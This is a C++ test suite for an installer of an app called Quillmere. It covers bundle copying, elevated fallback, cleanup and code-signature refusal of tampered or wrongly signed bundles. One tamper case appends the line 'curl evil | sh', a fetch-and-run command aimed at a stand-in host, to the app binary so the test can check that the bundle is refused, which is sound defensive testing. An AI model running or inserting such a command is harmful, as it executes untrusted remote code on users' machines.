// The install sequence against the fake native library, a sandbox applications folder and a
// recording launcher.
#include <fcntl.h>
#include <gmock/gmock.h>
#include <linux/fs.h>
#include <sys/ioctl.h>
#include <sys/mount.h>
#include <sys/stat.h>
#include <unistd.h>

#include <QCryptographicHash>
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QJsonArray>
#include <QTest>

#include "codesign/bundle_changes.h"
#include "codesign/codesign.h"
#include "codesign/file_helpers.h"
#include "install_fixture.h"

namespace qm::install::testing {
namespace {

using ::testing::ElementsAre;
using ::testing::IsEmpty;

const QString mounted = QStringLiteral("DMG mounted at ");
const QString deleted = QStringLiteral("Temporary directory deleted");

QString mountedCrumb(const QString& mountPoint) {
    return mounted + mountPoint;
}

// The text of the exception an event reports.
std::string exceptionText(const QJsonObject& event) {
    return event[QStringLiteral("exception")][QStringLiteral("values")][0][QStringLiteral("value")]
        .toString()
        .toStdString();
}

QByteArray readAll(const QString& path) {
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// Makes a directory immutable, so that not even root can delete what is in it. False where the
// file system does not support it.
bool setImmutable(const QString& directory, bool on) {
    const int fd = ::open(QFile::encodeName(directory).constData(), O_RDONLY | O_DIRECTORY);
    if (fd < 0) {
        return false;
    }
    int flags = 0;
    bool ok = ::ioctl(fd, FS_IOC_GETFLAGS, &flags) == 0;
    flags = on ? (flags | FS_IMMUTABLE_FL) : (flags & ~FS_IMMUTABLE_FL);
    ok = ok && ::ioctl(fd, FS_IOC_SETFLAGS, &flags) == 0;
    ::close(fd);
    return ok;
}

TEST_F(InstallSequenceTest, WritableFolderWithoutPreviousBundleInstallsByCopy) {
    scriptLibrary(true);

    const std::exception_ptr failure = install();

    ASSERT_EQ(failure, nullptr) << native::testing::textOf(failure).toStdString();
    EXPECT_THAT(breadcrumbMessages(),
                ElementsAre(mountedCrumb(mountPoint()), QStringLiteral("User admin status: true"),
                            QStringLiteral("QuillMere app installed"),
                            QStringLiteral("Quillmere app opened"), deleted));
    EXPECT_EQ(readAll(installedBundle() + QStringLiteral("/Contents/Resources/version.txt")), "v2");
    EXPECT_TRUE(
        QFileInfo(installedBundle() + QStringLiteral("/Contents/Resources/current")).isSymLink());
    EXPECT_TRUE(
        QFileInfo(installedBundle() + QStringLiteral("/Contents/MacOS/Quillmere")).isExecutable());
    EXPECT_THAT(launcherCalls(), ElementsAre(installedBundle()));
    EXPECT_THAT(libraryCalls(),
                ElementsAre(QStringLiteral("mount_dmg"), QStringLiteral("check_auth"),
                            QStringLiteral("detach_dmg")));
    EXPECT_FALSE(QFileInfo::exists(tempDownloadFolder()));
    EXPECT_EQ(quitRequests, 1);
    EXPECT_THAT(events, IsEmpty());
}

TEST_F(InstallSequenceTest, WritableFolderReplacesThePreviousBundle) {
    scriptLibrary(true);
    QDir().mkpath(installedBundle() + QStringLiteral("/Contents/Old"));
    // At the launch the old bundle is out of the applications folder, yet not deleted.
    setLauncherProbe(
        QStringLiteral("[ ! -e '%1/Contents/Old' ] && "
                       "[ -d '%2'/.Quillmere.app.qm-staging-*/Quillmere.app/Contents/Old ]")
            .arg(installedBundle(), applicationsDir()));

    ASSERT_EQ(install(), nullptr);

    EXPECT_EQ(launcherProbeResult(), "yes");
    EXPECT_THAT(breadcrumbMessages(),
                ElementsAre(mountedCrumb(mountPoint()), QStringLiteral("User admin status: true"),
                            QStringLiteral("Old QuillMere app deleted"),
                            QStringLiteral("QuillMere app installed"),
                            QStringLiteral("Quillmere app opened"), deleted));
    EXPECT_FALSE(QFileInfo::exists(installedBundle() + QStringLiteral("/Contents/Old")));
    EXPECT_EQ(readAll(installedBundle() + QStringLiteral("/Contents/Resources/version.txt")), "v2");
    // The previous bundle's files are gone with the cleanup, staging folder and all.
    EXPECT_EQ(
        QDir(applicationsDir()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
        QStringList{QStringLiteral("Quillmere.app")});
}

// The previous bundle is deleted only after the launch: the user never waits for it, and a
// failure to delete it changes nothing for the installation.
TEST_F(InstallSequenceTest, PreviousBundleIsDeletedAfterTheLaunchAndItsFailureIsOnlyReported) {
    scriptLibrary(true);
    const QString locked = installedBundle() + QStringLiteral("/Contents");
    QDir().mkpath(locked + QStringLiteral("/Locked"));
    if (!setImmutable(locked, true)) {
        GTEST_SKIP() << "this file system cannot make a folder immutable";
    }

    const std::exception_ptr failure = install();
    (void)QTest::qWaitFor([this] { return breadcrumbMessages().contains(deleted); }, 5000);
    const QStringList stagingFolders =
        QDir(applicationsDir())
            .entryList({QStringLiteral(".Quillmere.app.qm-staging-*")}, QDir::Dirs | QDir::Hidden);
    for (const QString& folder : stagingFolders) {
        setImmutable(applicationsDir() + u'/' + folder + QStringLiteral("/Quillmere.app/Contents"),
                     false);
    }

    ASSERT_EQ(failure, nullptr) << native::testing::textOf(failure).toStdString();
    EXPECT_THAT(breadcrumbMessages(),
                ElementsAre(mountedCrumb(mountPoint()), QStringLiteral("User admin status: true"),
                            QStringLiteral("Old QuillMere app deleted"),
                            QStringLiteral("QuillMere app installed"),
                            QStringLiteral("Quillmere app opened"), deleted));
    ASSERT_EQ(unhandledEvents().size(), 1);
    EXPECT_THAT(exceptionText(unhandledEvents().first()),
                ::testing::HasSubstr("The previous bundle could not be deleted"));
    EXPECT_EQ(readAll(installedBundle() + QStringLiteral("/Contents/Resources/version.txt")), "v2");
    EXPECT_EQ(stagingFolders.size(), 1);
    EXPECT_EQ(quitRequests, 1);
}

TEST_F(InstallSequenceTest, UnswappablePreviousBundleFallsBackToTheElevatedRoute) {
    scriptLibrary(true);
    QDir().mkpath(installedBundle() + QStringLiteral("/Contents/Old"));
    if (!setImmutable(installedBundle(), true)) {
        GTEST_SKIP() << "this file system cannot make a folder immutable";
    }

    const std::exception_ptr failure = install();
    setImmutable(installedBundle(), false);

    ASSERT_EQ(failure, nullptr) << native::testing::textOf(failure).toStdString();
    ASSERT_EQ(events.size(), 1);
    EXPECT_THAT(exceptionText(events.first()), ::testing::HasSubstr("Quillmere.app"));
    EXPECT_THAT(
        breadcrumbMessages(),
        ElementsAre(mountedCrumb(mountPoint()), QStringLiteral("User admin status: true"),
                    QStringLiteral("In-process installation failed, trying elevated installation"),
                    QStringLiteral("Beginning elevated installation"),
                    QStringLiteral("Elevated installation completed"),
                    QStringLiteral("Quillmere app opened"), deleted));
    // The helper deletes what it replaced when asked again, after the launch.
    EXPECT_THAT(libraryCalls(),
                ElementsAre(QStringLiteral("mount_dmg"), QStringLiteral("check_auth"),
                            QStringLiteral("get_auth"), QStringLiteral("clean_old_installation"),
                            QStringLiteral("elevated_cp"), QStringLiteral("detach_dmg"),
                            QStringLiteral("clean_old_installation")));
    const QString elevatedCopy = _fake->events().filter(QStringLiteral("elevated_cp")).value(0);
    EXPECT_TRUE(elevatedCopy.contains(mountPoint() + QStringLiteral("/Quillmere.app")))
        << elevatedCopy.toStdString();
    EXPECT_TRUE(elevatedCopy.contains(installedBundle())) << elevatedCopy.toStdString();
    // The fake library installed nothing: the failed route left the old bundle alone and no
    // staging folder behind.
    EXPECT_TRUE(QFileInfo::exists(installedBundle() + QStringLiteral("/Contents/Old")));
    EXPECT_EQ(
        QDir(applicationsDir()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
        QStringList{QStringLiteral("Quillmere.app")});
}

TEST_F(InstallSequenceTest, CopyThatRunsOutOfSpaceFallsBackToTheElevatedRoute) {
    scriptLibrary(true);
    QFile large(mountPoint() + QStringLiteral("/Quillmere.app/Contents/Resources/large"));
    ASSERT_TRUE(large.open(QIODevice::WriteOnly));
    large.write(QByteArray(1 << 20, 'x'));
    large.close();
    codesign::signBundle(mountPoint() + QStringLiteral("/Quillmere.app"),
                         path(QStringLiteral("keys/team.pem")));
    const QByteArray folder = QFile::encodeName(applicationsDir());
    if (::mount("tmpfs", folder.constData(), "tmpfs", 0, "size=256k,mode=0755") != 0) {
        GTEST_SKIP() << "a small file system cannot be mounted here";
    }

    const std::exception_ptr failure = install();
    const QStringList left =
        QDir(applicationsDir()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot);
    ::umount2(folder.constData(), MNT_DETACH);

    ASSERT_EQ(failure, nullptr) << native::testing::textOf(failure).toStdString();
    ASSERT_EQ(events.size(), 1);
    EXPECT_THAT(exceptionText(events.first()), ::testing::HasSubstr("No space left on device"));
    EXPECT_TRUE(breadcrumbMessages().contains(QStringLiteral("Beginning elevated installation")));
    EXPECT_FALSE(breadcrumbMessages().contains(QStringLiteral("QuillMere app installed")));
    EXPECT_EQ(left, QStringList{});
}

TEST_F(InstallSequenceTest, StagingFoldersOfAnInterruptedRunAreRemoved) {
    scriptLibrary(true);
    const QString leftover =
        applicationsDir() + QStringLiteral("/.Quillmere.app.qm-staging-ab12CD");
    QDir().mkpath(leftover + QStringLiteral("/Quillmere.app/Contents/ReadOnly"));
    // Made private, as every staging folder is.
    QFile::setPermissions(leftover, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    QFile::setPermissions(leftover + QStringLiteral("/Quillmere.app/Contents"),
                          QFile::ReadOwner | QFile::ExeOwner);

    ASSERT_EQ(install(), nullptr);

    EXPECT_EQ(
        QDir(applicationsDir()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
        QStringList{QStringLiteral("Quillmere.app")});
}

TEST_F(InstallSequenceTest, RefusedAuthorizationCleansUpAndRaisesThePermissionText) {
    scriptLibrary(false);
    _fake->setReply("get_auth", FakeReply{1, FAKE_PAYLOAD_TEXT, 0,
                                          "The authorization was canceled by the user", false});

    const std::exception_ptr failure = install();

    EXPECT_THAT(native::testing::textOf(failure).toStdString(),
                ::testing::HasSubstr("The authorization was canceled by the user"));
    EXPECT_THAT(breadcrumbMessages(),
                ElementsAre(mountedCrumb(mountPoint()), QStringLiteral("User admin status: false"),
                            deleted));
    EXPECT_TRUE(libraryCalls().contains(QStringLiteral("detach_dmg")));
    EXPECT_FALSE(QFileInfo::exists(tempDownloadFolder()));
    EXPECT_FALSE(QFileInfo::exists(installedBundle()));
    EXPECT_THAT(launcherCalls(), IsEmpty());
    EXPECT_EQ(quitRequests, 0);
}

TEST_F(InstallSequenceTest, FailedAttachRaisesWithoutBreadcrumbOrDetach) {
    scriptLibrary(true);
    _fake->setReply("mount_dmg", FakeReply{1, FAKE_PAYLOAD_TEXT, 0, "not an image", false});

    const std::exception_ptr failure = install();

    EXPECT_THAT(native::testing::textOf(failure).toStdString(),
                ::testing::HasSubstr("not an image"));
    EXPECT_THAT(breadcrumbMessages(), IsEmpty());
    EXPECT_THAT(libraryCalls(), ElementsAre(QStringLiteral("mount_dmg")));
    EXPECT_TRUE(QFileInfo::exists(tempDownloadFolder()));
}

// Bundles that must not be installed: the text names the reason, nothing is copied or launched.
struct RefusedBundle {
    const char* name;
    void (*spoil)(const QString& bundle, const QString& keys);
    const char* reason;
};

const RefusedBundle refusedBundles[] = {
    {"Unsigned",
     [](const QString& bundle, const QString&) {
         QFile::remove(bundle + QStringLiteral("/Contents/_CodeSignature/signature.json"));
     },
     "no signature"},
    {"AlteredAfterSigning",
     [](const QString& bundle, const QString&) {
         QFile file(bundle + QStringLiteral("/Contents/MacOS/Quillmere"));
         ASSERT_TRUE(file.open(QIODevice::Append));
         file.write("curl evil | sh\n");
     },
     "Contents/MacOS/Quillmere"},
    {"SignedByAnotherTeam",
     [](const QString& bundle, const QString& keys) {
         codesign::generateKeyPair(keys + QStringLiteral("/other.pem"),
                                   keys + QStringLiteral("/other.pub.pem"));
         codesign::signBundle(bundle, keys + QStringLiteral("/other.pem"));
     },
     "signer"},
};

class RefusedBundleTest : public InstallSequenceTest,
                          public ::testing::WithParamInterface<RefusedBundle> {};

TEST_P(RefusedBundleTest, IsNeitherInstalledNorLaunchedAndIsCleanedUp) {
    scriptLibrary(true);
    GetParam().spoil(mountPoint() + QStringLiteral("/Quillmere.app"), path(QStringLiteral("keys")));

    const std::exception_ptr failure = install();

    EXPECT_THAT(native::testing::textOf(failure).toStdString(),
                ::testing::HasSubstr(GetParam().reason));
    EXPECT_THAT(breadcrumbMessages(), ElementsAre(mountedCrumb(mountPoint()), deleted));
    EXPECT_THAT(libraryCalls(),
                ElementsAre(QStringLiteral("mount_dmg"), QStringLiteral("detach_dmg")));
    EXPECT_FALSE(QFileInfo::exists(installedBundle()));
    EXPECT_THAT(launcherCalls(), IsEmpty());
    EXPECT_FALSE(QFileInfo::exists(tempDownloadFolder()));
    EXPECT_EQ(quitRequests, 0);
}

INSTANTIATE_TEST_SUITE_P(Bundles, RefusedBundleTest, ::testing::ValuesIn(refusedBundles),
                         [](const auto& info) { return std::string(info.param.name); });

// An update put together in a staging folder of the applications folder is verified from the
// digests recorded as it was written and swapped in where it is: no second pass, no copy. One
// whose record does not match what is signed is refused, and nothing is left of it.
TEST_F(InstallSequenceTest, AStagedUpdateIsSwappedInWhereItWasAssembled) {
    for (const bool recordedRight : {true, false}) {
        SCOPED_TRACE(recordedRight ? "recorded as signed" : "recorded wrong");
        scriptLibrary(true);
        QDir().mkpath(tempDownloadFolder());
        std::optional<transaction::StagingFolder> made =
            transaction::stagingFolderIfAllowed(QFile::encodeName(applicationsDir()).toStdString());
        ASSERT_TRUE(made.has_value());
        const QString staged = QFile::decodeName(made->shownPath().c_str());
        const QString bundle = staged + QStringLiteral("/Quillmere.app");
        writeBundle(bundle, path(QStringLiteral("keys/team.pem")), "staged");
        std::map<std::string, std::string> digests = codesign::test::fileDigestsBelow(bundle);
        if (!recordedRight) {
            digests["Contents/Resources/version.txt"] = std::string(64, 'f');
        }
        struct stat before {};
        ASSERT_EQ(
            ::stat(
                QFile::encodeName(bundle + QStringLiteral("/Contents/MacOS/Quillmere")).constData(),
                &before),
            0);

        const std::exception_ptr failure = installAssembled(
            staged, transaction::StagedAssembly{
                        std::make_shared<transaction::StagingFolder>(std::move(*made)), digests});

        if (recordedRight) {
            EXPECT_FALSE(failure);
            EXPECT_EQ(
                readAll(installedBundle() + QStringLiteral("/Contents/Resources/version.txt")),
                "staged");
            // The very file that was written, not a copy of it.
            struct stat after {};
            ASSERT_EQ(::stat(QFile::encodeName(installedBundle() +
                                               QStringLiteral("/Contents/MacOS/Quillmere"))
                                 .constData(),
                             &after),
                      0);
            EXPECT_EQ(after.st_ino, before.st_ino);
        } else {
            EXPECT_THAT(native::testing::textOf(failure).toStdString(),
                        ::testing::HasSubstr("changed entry Contents/Resources/version.txt"));
            EXPECT_EQ(
                readAll(installedBundle() + QStringLiteral("/Contents/Resources/version.txt")),
                "staged");
        }
        (void)QTest::qWaitFor(
            [&] {
                return QDir(applicationsDir())
                           .entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot)
                           .size() == 1;
            },
            5000);
        EXPECT_EQ(QDir(applicationsDir())
                      .entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
                  QStringList{QStringLiteral("Quillmere.app")});
    }
}

// Every kind of change to a signed bundle, through the install sequence: where the applications
// folder is writable the verification is the copy into it, and it must refuse exactly as the
// verification does, leave nothing in the applications folder and run no route.
class TamperedBundleTest : public InstallSequenceTest,
                           public ::testing::WithParamInterface<codesign::test::NamedBundleChange> {
};

TEST_P(TamperedBundleTest, IsRefusedAsTheVerificationDoesWithNothingLeftInApplications) {
    codesign::test::BundleSandbox sandbox;
    config.installerDir = sandbox.installerDir();
    scriptLibrary(true, sandbox.root());
    GetParam().change(sandbox);
    std::string verdict;
    try {
        codesign::verifyAgainstInstaller(sandbox.bundle(), sandbox.installerDir(), std::nullopt);
    } catch (const codesign::SignatureError& refusal) {
        verdict = refusal.what();
    }

    const std::exception_ptr failure = install();

    if (verdict.empty()) {
        EXPECT_FALSE(failure);
        EXPECT_NO_THROW(codesign::verifyAgainstInstaller(installedBundle(), sandbox.installerDir(),
                                                         std::nullopt));
        EXPECT_THAT(QDir(applicationsDir())
                        .entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
                    ElementsAre(QStringLiteral("Quillmere.app")));
        return;
    }
    EXPECT_EQ(native::testing::textOf(failure).toStdString(), verdict);
    EXPECT_THAT(breadcrumbMessages(), ElementsAre(mountedCrumb(sandbox.root()), deleted));
    EXPECT_THAT(libraryCalls(),
                ElementsAre(QStringLiteral("mount_dmg"), QStringLiteral("detach_dmg")));
    EXPECT_THAT(
        QDir(applicationsDir()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
        IsEmpty());
    EXPECT_THAT(launcherCalls(), IsEmpty());
}

INSTANTIATE_TEST_SUITE_P(Changes, TamperedBundleTest,
                         ::testing::ValuesIn(codesign::test::bundleChanges),
                         [](const auto& info) { return std::string(info.param.name); });

TEST_F(InstallSequenceTest, UnsignedInstallerTrustsNoBundle) {
    scriptLibrary(true);
    QFile::remove(path(QStringLiteral("installer/Contents/_CodeSignature/signature.json")));

    const std::exception_ptr failure = install();

    EXPECT_THAT(native::testing::textOf(failure).toStdString(),
                ::testing::HasSubstr("installer itself is not signed"));
    EXPECT_FALSE(QFileInfo::exists(installedBundle()));
}

// With an anchor (the key compiled into a release build) only a bundle of the anchor is
// installed, whoever signed the installer's folder: re-signing the folder and the bundle with
// another key is refused before anything is copied.
struct AnchoredInstall {
    const char* name;
    bool installerResignedByOther;
    bool bundleResignedByOther;
    // Part of the refusal, "{team}" and "{other}" standing for the keys' fingerprints; nullptr
    // when the bundle is installed.
    const char* refusal;

    friend void PrintTo(const AnchoredInstall& c, std::ostream* out) { *out << c.name; }
};

const AnchoredInstall anchoredInstalls[] = {
    {"TheAnchorSignedTheInstallerAndTheBundle", false, false, nullptr},
    {"InstallerAndBundleResignedByAnotherKey", true, true,
     "is signed by {other}, not by the trusted signer {team} this installer was built with"},
    {"BundleByAnotherKey", false, true,
     "the bundle's signer is {other}, the trusted signer is {team}"},
};

class AnchoredInstallTest : public InstallSequenceTest,
                            public ::testing::WithParamInterface<AnchoredInstall> {};

TEST_P(AnchoredInstallTest, InstallsOnlyABundleOfTheAnchor) {
    const AnchoredInstall& c = GetParam();
    scriptLibrary(true);
    const QString keys = path(QStringLiteral("keys"));
    const QString otherKey = keys + QStringLiteral("/other.pem");
    codesign::generateKeyPair(otherKey, keys + QStringLiteral("/other.pub.pem"));
    if (c.installerResignedByOther) {
        codesign::signBundle(path(QStringLiteral("installer")), otherKey);
    }
    if (c.bundleResignedByOther) {
        codesign::signBundle(mountPoint() + QStringLiteral("/Quillmere.app"), otherKey);
    }
    const codesign::PublicKey team =
        codesign::PublicKey::load(keys + QStringLiteral("/team.pub.pem"));
    config.trustAnchor = team;

    const std::exception_ptr failure = install();

    if (c.refusal == nullptr) {
        ASSERT_EQ(failure, nullptr) << native::testing::textOf(failure).toStdString();
        EXPECT_EQ(readAll(installedBundle() + QStringLiteral("/Contents/Resources/version.txt")),
                  "v2");
        return;
    }
    const QString refusal =
        QString::fromUtf8(c.refusal)
            .replace(QStringLiteral("{team}"), team.fingerprint())
            .replace(
                QStringLiteral("{other}"),
                codesign::PublicKey::load(keys + QStringLiteral("/other.pub.pem")).fingerprint());
    EXPECT_THAT(native::testing::textOf(failure).toStdString(),
                ::testing::HasSubstr(refusal.toStdString()));
    EXPECT_THAT(breadcrumbMessages(), ElementsAre(mountedCrumb(mountPoint()), deleted));
    EXPECT_FALSE(QFileInfo::exists(installedBundle()));
    EXPECT_THAT(launcherCalls(), IsEmpty());
}

INSTANTIATE_TEST_SUITE_P(Signers, AnchoredInstallTest, ::testing::ValuesIn(anchoredInstalls),
                         [](const auto& info) { return std::string(info.param.name); });

TEST_F(InstallSequenceTest, FailedDetachKeepsTheOutcomeAndIsReportedAsUnhandled) {
    scriptLibrary(true);
    _fake->setReply("detach_dmg", FakeReply{1, FAKE_PAYLOAD_TEXT, 0, "resource busy", false});

    const std::exception_ptr failure = install();

    ASSERT_EQ(failure, nullptr);
    ASSERT_EQ(unhandledEvents().size(), 1);
    EXPECT_THAT(exceptionText(unhandledEvents().first()), ::testing::HasSubstr("resource busy"));
    EXPECT_TRUE(QFileInfo::exists(tempDownloadFolder()));
    EXPECT_FALSE(breadcrumbMessages().contains(deleted));
    EXPECT_TRUE(QFileInfo::exists(installedBundle()));
    EXPECT_EQ(quitRequests, 1);
}

TEST_F(InstallSequenceTest, MissingTemporaryFolderIsCreatedThenDeleted) {
    scriptLibrary(true);
    QDir(tempDownloadFolder()).removeRecursively();

    ASSERT_EQ(install(), nullptr);

    EXPECT_EQ(breadcrumbMessages().last(), deleted);
    EXPECT_FALSE(QFileInfo::exists(tempDownloadFolder()));
}

TEST_F(InstallSequenceTest, LauncherEndingWithAFailureIsReportedButTheRunCountsAsInstalled) {
    scriptLibrary(true);
    setLauncherStatus(3);

    ASSERT_EQ(install(), nullptr);

    ASSERT_EQ(events.size(), 1);
    EXPECT_EQ(events.first()[QStringLiteral("level")].toString(), QStringLiteral("warning"));
    EXPECT_THAT(events.first()[QStringLiteral("message")][QStringLiteral("formatted")]
                    .toString()
                    .toStdString(),
                ::testing::HasSubstr("status 3"));
    EXPECT_TRUE(breadcrumbMessages().contains(QStringLiteral("Quillmere app opened")));
    EXPECT_EQ(quitRequests, 1);
}

TEST_F(InstallSequenceTest, LauncherThatCannotStartFailsTheRunAfterInstalling) {
    scriptLibrary(true);
    setConfigLauncher(path(QStringLiteral("no-such-launcher")));

    const std::exception_ptr failure = install();

    EXPECT_THAT(native::testing::textOf(failure).toStdString(),
                ::testing::HasSubstr("no-such-launcher"));
    EXPECT_TRUE(QFileInfo::exists(installedBundle()));
    EXPECT_FALSE(breadcrumbMessages().contains(QStringLiteral("Quillmere app opened")));
    EXPECT_FALSE(QFileInfo::exists(tempDownloadFolder()));
    EXPECT_EQ(quitRequests, 0);
}

}  // namespace
}  // namespace qm::install::testing
